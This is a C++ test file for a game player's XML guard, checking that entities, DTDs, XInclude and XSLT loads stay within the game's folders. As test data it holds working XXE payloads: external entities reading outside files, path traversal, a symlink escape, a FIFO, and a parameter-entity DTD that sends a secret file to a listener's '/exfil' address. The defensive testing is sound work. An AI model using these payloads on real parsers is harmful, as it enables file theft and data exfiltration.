// What a page's XML documents, XSLT style sheets and DTDs name is loaded as the page's
// own loads are: regular files of the game's folders only, nothing of the network, no
// pipe waited on.
#include "GameUIPageFixture.h"
#include "LogCapture.h"
#include "LoopbackListener.h"
#include "PageHoldWatch.h"
#include "ServedGame.h"
#include "QtApplication.h"
#include "TestFolder.h"
#include "TextCount.h"
#include "gameshared/GameUIPageAccess.h"
#include "gameshared/PageWorkWatch.h"
#include "gameshared/PageXmlLoads.h"

#include <libxml/parser.h>
#include <libxml/tree.h>
#include <libxml/xinclude.h>
#include <libxslt/transform.h>
#include <libxslt/xsltutils.h>

#include <filesystem>
#include <string>
#include <thread>

#include <sys/stat.h>

using namespace ns_zarn;
using namespace ns_zarn::test;

namespace {

// An XML document whose style sheet shows, between brackets, the text of the document
// "named.xml" read with document(): libxml2 parses that one with its DTD and entities.
const char* const DOCUMENT = "<?xml version=\"1.0\"?><?xml-stylesheet type=\"text/xsl\" href=\"style.xsl\"?><r/>";
const char* const STYLE_SHEET = "<?xml version=\"1.0\"?>"
                                "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                                "<xsl:template match=\"/\"><shown>[<xsl:value-of select=\"document('named.xml')\"/>]"
                                "</shown></xsl:template></xsl:stylesheet>";

// Keeps the libraries' errors (each refusal is one) off the test's output.
void Quiet(void*, const char*, ...) {}

} // namespace

using PageXmlLoadsTest = GameUIPageTest;

TEST_F(PageXmlLoadsTest, WhatAPagesXmlNamesIsJudgedAsThePagesOwnLoads)
{
    namespace fs = std::filesystem;
    LoopbackListener listener;
    fs::create_directories(folder / "game/ui");
    fs::create_directories(folder / "outside");
    const std::string ui = folder / "game/ui";
    const std::string outside = "file://" + folder / "outside";
    const std::string network = listener.Address();
    ASSERT_TRUE(WriteWholeFile(folder / "outside/secret.txt", "outside secret"));
    // A word that an address carries as it is.
    ASSERT_TRUE(WriteWholeFile(folder / "outside/secret2.txt", "outside-secret"));
    ASSERT_TRUE(WriteWholeFile(folder / "outside/outside.dtd", "<!ENTITY e 'outside secret'>"));
    ASSERT_TRUE(WriteWholeFile(ui + "/inside.txt", "inside text"));
    ASSERT_TRUE(WriteWholeFile(ui + "/inner.dtd", "<!ENTITY i SYSTEM 'inside.txt'>"));
    ASSERT_TRUE(
        WriteWholeFile(ui + "/evil.dtd", "<!ENTITY % all \"<!ENTITY send SYSTEM '" + network + "/exfil?%file;'>\">"));
    fs::create_symlink("../../outside/secret.txt", ui + "/link.txt");
    ASSERT_EQ(::mkfifo((ui + "/pipe").c_str(), 0600), 0);
    ASSERT_TRUE(WriteWholeFile(ui + "/style.xsl", STYLE_SHEET));
    ASSERT_TRUE(WriteWholeFile(ui + "/doc.xml", DOCUMENT));
    const test::ServedGame game({folder / "game"});
    ASSERT_TRUE(LoadPage("<iframe id=\"frame\"></iframe>", "game/ui/page.html"));

    // What the document that the style sheet names holds: its document type and its
    // root's content.
    struct Named {
        const char* what;
        std::string doctype;
        const char* content;
        const char* shown; // the frame's text when the load is the page's to make
    };
    const Named cases[] = {
        {"an entity naming a file outside", "<!DOCTYPE r [<!ENTITY e SYSTEM '" + outside + "/secret.txt'>]>", "&e;",
         nullptr},
        {"an entity naming an address", "<!DOCTYPE r [<!ENTITY h SYSTEM '" + network + "/x'>]>", "&h;", nullptr},
        {"parameter entities sending a file out",
         "<!DOCTYPE r [<!ENTITY % file SYSTEM '" + outside +
             "/secret2.txt'><!ENTITY % dtd SYSTEM 'evil.dtd'> %dtd; %all;]>",
         "&send;", nullptr},
        {"a DTD outside", "<!DOCTYPE r SYSTEM '" + outside + "/outside.dtd'>", "&e;", nullptr},
        {"a DTD named by address", "<!DOCTYPE r SYSTEM '" + network + "/dtd'>", "", nullptr},
        {"an entity through a link out", "<!DOCTYPE r [<!ENTITY l SYSTEM 'link.txt'>]>", "&l;", nullptr},
        {"an entity naming ../ out", "<!DOCTYPE r [<!ENTITY u SYSTEM '../../outside/secret.txt'>]>", "&u;", nullptr},
        {"an entity naming a pipe", "<!DOCTYPE r [<!ENTITY p SYSTEM 'pipe'>]>", "&p;", nullptr},
        {"an entity naming a file of the game", "<!DOCTYPE r [<!ENTITY i SYSTEM 'inside.txt'>]>", "&i;",
         "[inside text]"},
        {"a DTD of the game naming a file beside it", "<!DOCTYPE r SYSTEM 'inner.dtd'>", "&i;", "[inside text]"},
    };
    LogCapture log("VeltaneGameUI");
    for (const Named& named : cases) {
        SCOPED_TRACE(named.what);
        ASSERT_TRUE(WriteWholeFile(ui + "/named.xml",
                                   "<?xml version=\"1.0\"?>" + named.doctype + "<r>" + named.content + "</r>"));
        const std::string received = listener.Received();
        PageHoldWatch hold({ui + "/pipe"});
        std::string shown;
        {
            const PageWork frames(hold.Watch());
            // A fresh address each time: the frame loads the documents anew.
            shown = Reply("var frame = document.getElementById('frame'); frame.onload = function () {"
                          "  __sendInfo(0, 50, frame.contentDocument.documentElement.textContent, 0); };"
                          "frame.src = 'doc.xml?' + Math.random();",
                          50)
                        .info;
        }
        EXPECT_EQ(hold.Holds(), 0) << "the load held the frame loop";
        EXPECT_EQ(shown.find("outside"), std::string::npos) << shown;
        if (named.shown) {
            EXPECT_EQ(shown, named.shown);
        }
        EXPECT_EQ(listener.Received(), received);
    }
    const std::string text = log.Text();
    for (const std::string& refused :
         {outside + "/secret.txt is refused", network + "/x is refused: a game's pages reach no network",
          "file://" + ui + "/pipe is refused: it is not a regular file"}) {
        EXPECT_NE(text.find(refused), std::string::npos) << refused << "\n" << text;
        EXPECT_EQ(text.find(refused), text.rfind(refused)) << "once: " << refused << "\n" << text;
    }
}

// The same libraries serve the whole player: whatever parses XML there without a page
// (with no page made, or on a thread other than the page's) is held to the game's
// files too, by each way the libraries load: entities and DTDs, XInclude, and XSLT's
// document() and xsl:document, which would write a file. Each file or address refused
// is named once, under the pages' logger.
TEST(PageXmlLibrariesTest, EveryWayTheLibrariesLoadIsHeldToTheGamesFiles)
{
    namespace fs = std::filesystem;
    TestFolder folder;
    LoopbackListener listener;
    fs::create_directories(folder / "game");
    fs::create_directories(folder / "outside");
    ASSERT_TRUE(WriteWholeFile(folder / "game/inside.txt", "inside text"));
    ASSERT_TRUE(WriteWholeFile(folder / "game/inside.xml", "<i>inside document</i>"));
    ASSERT_TRUE(WriteWholeFile(folder / "outside/secret.txt", "outside secret"));
    ASSERT_TRUE(WriteWholeFile(folder / "outside/secret.xml", "<s>outside secret</s>"));
    const test::ServedGame game({folder / "game"});
    GuardPageXmlLoads();
    const std::string outside = "file://" + folder / "outside";
    const std::string network = listener.Address();
    const std::string include = "<r xmlns:xi='http://www.w3.org/2001/XInclude'><xi:include parse='text' href='";
    const auto sheet = [](const std::string& body) {
        return "<xsl:stylesheet version='1.1' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
               "<xsl:template match='/'><r>" +
               body + "</r></xsl:template></xsl:stylesheet>";
    };

    struct Load {
        const char* what;
        std::string document;
        std::string styleSheet; // applied to the document when given
        const char* shown;      // the result's text when the load is the game's to make
    };
    const Load loads[] = {
        {"an entity naming a file outside", "<!DOCTYPE r [<!ENTITY e SYSTEM '" + outside + "/secret.txt'>]><r>&e;</r>",
         "", nullptr},
        {"a DTD named by address", "<!DOCTYPE r SYSTEM '" + network + "/dtd'><r/>", "", nullptr},
        {"an entity naming a file of the game", "<!DOCTYPE r [<!ENTITY i SYSTEM 'inside.txt'>]><r>&i;</r>", "",
         "inside text"},
        {"an inclusion by address", include + network + "/text'/></r>", "", nullptr},
        {"an inclusion of a file outside", include + outside + "/secret.txt'/></r>", "", nullptr},
        {"an inclusion of a file of the game", include + "inside.txt'/></r>", "", "inside text"},
        {"document() of a file outside", "<r/>",
         sheet("<xsl:value-of select=\"document('" + outside + "/secret.xml')\"/>"), nullptr},
        {"document() of a file of the game", "<r/>", sheet("<xsl:value-of select=\"document('inside.xml')\"/>"),
         "inside document"},
        {"document() by address", "<r/>", sheet("<xsl:value-of select=\"document('" + network + "/doc')\"/>"), nullptr},
        {"a document written", "<r/>",
         sheet("<xsl:document href='" + folder / "game/written.xml" + "'><w/></xsl:document>"), nullptr},
    };
    const std::string base = "file://" + folder / "game/document.xml";
    const int options = XML_PARSE_NOENT | XML_PARSE_DTDLOAD | XML_PARSE_NOERROR | XML_PARSE_NOWARNING;
    LogCapture log("VeltaneGameUI");
    // libxml2 keeps its error handlers per thread.
    const auto loadAll = [&] {
        xmlSetGenericErrorFunc(nullptr, Quiet);
        xsltSetGenericErrorFunc(nullptr, Quiet);
        for (const Load& load : loads) {
            SCOPED_TRACE(load.what);
            xmlDocPtr document = xmlReadMemory(load.document.data(), static_cast<int>(load.document.size()),
                                               base.c_str(), nullptr, options);
            ASSERT_NE(document, nullptr);
            xmlXIncludeProcess(document);
            if (!load.styleSheet.empty()) {
                xmlDocPtr sheetDocument = xmlReadMemory(
                    load.styleSheet.data(), static_cast<int>(load.styleSheet.size()), base.c_str(), nullptr, options);
                xsltStylesheetPtr styleSheet = xsltParseStylesheetDoc(sheetDocument);
                ASSERT_NE(styleSheet, nullptr);
                xmlDocPtr result = xsltApplyStylesheet(styleSheet, document, nullptr);
                xmlFreeDoc(document);
                document = result;
                xsltFreeStylesheet(styleSheet);
            }
            std::string shown;
            if (document != nullptr) {
                xmlChar* content = xmlNodeGetContent(xmlDocGetRootElement(document));
                shown = content ? reinterpret_cast<const char*>(content) : "";
                xmlFree(content);
                xmlFreeDoc(document);
            }
            EXPECT_EQ(shown.find("outside"), std::string::npos) << shown;
            if (load.shown) {
                EXPECT_EQ(shown, load.shown);
            }
        }
        xmlSetGenericErrorFunc(nullptr, nullptr);
        xsltSetGenericErrorFunc(nullptr, nullptr);
    };
    loadAll();
    {
        EnsureQtApplication();
        const GameUIPageAccess page;
        std::thread other(loadAll);
        other.join();
    }
    EXPECT_EQ(listener.Received(), "");
    EXPECT_FALSE(fs::exists(folder / "game/written.xml"));
    const std::string text = log.Text();
    const std::string leadsOut = " is refused: it leads out of the folders it belongs to";
    for (const std::string& refused :
         {folder / "outside/secret.txt" + leadsOut, folder / "outside/secret.xml" + leadsOut,
          network + "/dtd is refused: a game reaches no network",
          network + "/text is refused: a game reaches no network"})
        EXPECT_EQ(CountOf(text, "The XML library's load of " + refused), 1u) << refused << "\n" << text;
}
